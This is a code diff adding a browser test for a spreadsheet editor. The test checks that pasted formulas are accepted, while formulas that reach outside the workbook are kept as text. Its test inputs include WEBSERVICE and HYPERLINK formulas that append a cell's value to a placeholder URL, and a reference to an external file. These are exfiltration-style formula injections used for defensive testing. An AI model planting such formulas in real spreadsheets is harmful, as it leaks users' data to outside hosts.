@@ -507,6 +507,35 @@ test('a pasted text stays, and a formula that was mended is blamed no longer', s
   await page.locator('.xr-x', { hasText: '880,500' }).waitFor();
 });
 
+test('a pasted line is a formula, also with its line end, unless it reaches outside', skip, async t => {
+  const { page, press, paste, active } = await openSheet(t, {
+    sheet: '<sheetData><row r="1"><c r="A1"><v>50</v></c></row></sheetData>',
+  });
+  await page.evaluate(() => handle.setEditing(true));
+  const hint = page.getByText('pasted as text');
+  await press('Control+Home', 'ArrowRight');
+  await paste('=A1*10%\r\n');
+  await page.locator('.xr-x', { hasText: /^5$/ }).waitFor();
+  assert.equal(await hint.count(), 0);
+  await press('=');
+  await paste('A1*2\r\n'); // into what is being typed
+  await press('Enter');
+  await page.locator('.xr-x', { hasText: '100' }).waitFor();
+  for (const text of [
+    '=WEBSERVICE("http://x/"&A1)',
+    "='C:\\[Lương.xlsx]T1'!B2\n",
+    '=HYPERLINK("http://x/"&A1;"50")',
+    '=A1*2\n=A1*3',
+  ]) {
+    await paste(text);
+    assert.equal(await active(), `B2: '${text.split('\n')[0]}`);
+    await hint.waitFor();
+  }
+  // As it says.
+  await press('F2', 'Home', 'Delete', 'Enter', 'ArrowUp');
+  assert.equal(await active(), 'B2: =A1*2');
+});
+
 test(
   'a number that is completed keeps its decimal sign, and one that is typed anew brings its own',
   skip,
